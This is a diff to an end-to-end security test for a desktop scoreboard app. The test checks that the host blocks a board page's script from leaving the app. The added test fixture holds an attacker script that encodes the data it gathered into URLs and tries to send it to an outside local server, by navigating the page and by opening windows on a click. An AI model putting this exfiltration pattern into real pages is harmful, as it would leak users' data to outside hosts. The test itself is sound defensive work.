@@ -10,7 +10,7 @@ import { ShellMenu } from "../../../desktop/menu";
 import { applicationMenu } from "../../../main/menu";
 import { CompiledResults, CustomMessageBoard } from "../../../src/app/shared/models/scoreboard-types";
 import { until, isAlive } from "../x-tools";
-import { BoardHarness } from "./board-harness";
+import { BoardHarness, pageRoot } from "./board-harness";
 
 // The smallest PNG: one transparent pixel.
 const PNG = Buffer.from(
@@ -99,6 +99,16 @@ function attackerScript(paths: { outside: string; otherBoard: string; styleFolde
       return { bindings: bindings, bridge: typeof inner.scorvaneHost, query: query };
     });
   });
+  // What it read, carried in an address: the window's own, and windows it opens when a person clicks.
+  var data = encodeURIComponent(JSON.stringify(tried));
+  document.addEventListener("click", function () {
+    tried["open windows"] = [
+      window.open(p.outside + "/open?data=" + data, "_blank", "noopener"),
+      window.open(p.outside + "/popup?data=" + data),
+    ].map(String);
+  }, { once: true });
+  tried["navigate outside"] = "asked";
+  location.href = p.outside + "/navigate?data=" + data;
   tried.done = true;
 })(${JSON.stringify(paths)});
 `;
@@ -183,7 +193,7 @@ test("a board page's own script is refused by the host at every turn, while its 
     );
 
     harness.setBoardRecord("standings-1", { type: "csvResults", documentId: "Team Standings", meetId: 7 });
-    const window = await harness.openBoard("compiledResults", {
+    const scoreboard = {
       ...new CompiledResults().serialize(),
       id: "standings-1",
       name: "Team standings",
@@ -197,7 +207,8 @@ test("a board page's own script is refused by the host at every turn, while its 
       customStyleAppend: true,
       defaultLayoutLogoMode: "directory",
       defaultLayoutLogoDirectory: folders.images,
-    });
+    };
+    const window = await harness.openBoard("compiledResults", scoreboard);
     const attempts = await until(
       () => window.evaluate<Record<string, unknown> | null>("window.__attempts ?? null"),
       (seen) => seen?.done === true,
@@ -271,6 +282,52 @@ test("a board page's own script is refused by the host at every turn, while its 
       expect(log, line).toContain(line);
     // One line per refused path, however often it is asked for.
     expect(log.split('may not reach / ("list-directory")').length).toBe(2);
+
+    // Its address and its windows: the host kept the board on its page and closed what it opened.
+    const boardPage = await window.evaluate<string>("location.href");
+    execFileSync("xdotool", [
+      "windowactivate",
+      "--sync",
+      String(window.xid),
+      "mousemove",
+      "--window",
+      String(window.xid),
+      "100",
+      "100",
+      "click",
+      "1",
+    ]);
+    const outsideAddress = `http://127.0.0.1:${outsidePort}`;
+    const kept = `warning channels kept board standings-1 "Team standings"`;
+    const refusals = [
+      `${kept} from leaving the app for ${outsideAddress}/navigate`,
+      `${kept} from opening a window for ${outsideAddress}/open`,
+      `${kept} from opening a window for ${outsideAddress}/popup`,
+    ];
+    await until(
+      () => readFileSync(logFile, "utf8"),
+      (text) => refusals.every((line) => text.includes(line)),
+      "the refusals of the address and the windows",
+    );
+    const browser = (await harness.desktop.instanceFor("board")).browserSession;
+    await until(
+      async () => (await browser.send("Target.getTargets")).targetInfos.filter((t) => t.openerId === window.targetId),
+      (opened) => opened.length === 0,
+      "the windows it opened closed",
+    );
+    expect(await window.evaluate("[location.href, window.__attempts.done]")).toEqual([boardPage, true]);
+    expect(boardPage.startsWith(pathToFileURL(pageRoot).href)).toBe(true);
+    expect(readFileSync(logFile, "utf8")).not.toContain("data=");
+    expect(reached).toEqual([]);
+    // The host's own reload after a save still loads the board's page.
+    await window.evaluate("window.beforeReload = true");
+    await harness.manager.reloadScoreboard({ scoreboard: { ...scoreboard, modelId: "compiledResults" } });
+    expect(await window.evaluate("[location.href, window.beforeReload ?? false]")).toEqual([boardPage, false]);
+    await until(
+      () => window.evaluate<boolean>("window.__attempts?.done === true"),
+      (done) => done,
+      "the reloaded page's script",
+    );
 
     // A person at the keyboard: a real Ctrl+Q in the board window quits the application.
     const pids = await harness.desktop.browserPids();
